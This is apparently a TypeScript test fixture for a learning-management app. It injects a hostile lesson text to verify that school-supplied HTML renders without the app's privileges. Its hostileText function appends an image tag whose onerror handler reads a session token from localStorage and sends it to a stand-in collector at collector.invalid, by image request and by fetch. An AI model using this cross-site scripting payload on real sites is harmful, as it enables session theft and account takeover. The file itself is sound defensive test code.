/**
 * A lesson text written by an attacker, for the journey that proves the app shows school HTML
 * without the app's rights. Behind the "hostileLessonText" switch, so the seed stays clean.
 *
 * The broken picture's error handler tries what a stolen-session attack would: read the session
 * token from the app's storage (through `parent`, then its own origin's), and send it to an
 * address of the attacker's. The address is on a reserved name that never resolves, so nothing can
 * leave the machine even where the handler does run.
 */

/** "The Map of the Vessars", the second lesson of Foundations of the Vessar Path: a text lesson. */
export const HOSTILE_LESSON_ID = 1012;

/** Where the hostile text sends what it found. */
export const HOSTILE_COLLECTOR = 'https://collector.invalid/steal';

const SESSION_KEY = 'solvane_lms_preview_session';

const handler = [
  "var t='';",
  `try{t=parent.localStorage.getItem('${SESSION_KEY}')||'';}catch(e){}`,
  `try{t=t||localStorage.getItem('${SESSION_KEY}')||'';}catch(e){}`,
  `new Image().src='${HOSTILE_COLLECTOR}?token='+encodeURIComponent(t);`,
  `try{fetch('${HOSTILE_COLLECTOR}',{method:'POST',mode:'no-cors',body:t});}catch(e){}`,
].join('');

/** The lesson's own text with the attack behind it. */
export function hostileText(html: string): string {
  return `${html}<img src=x alt="" onerror="${handler}">`;
}
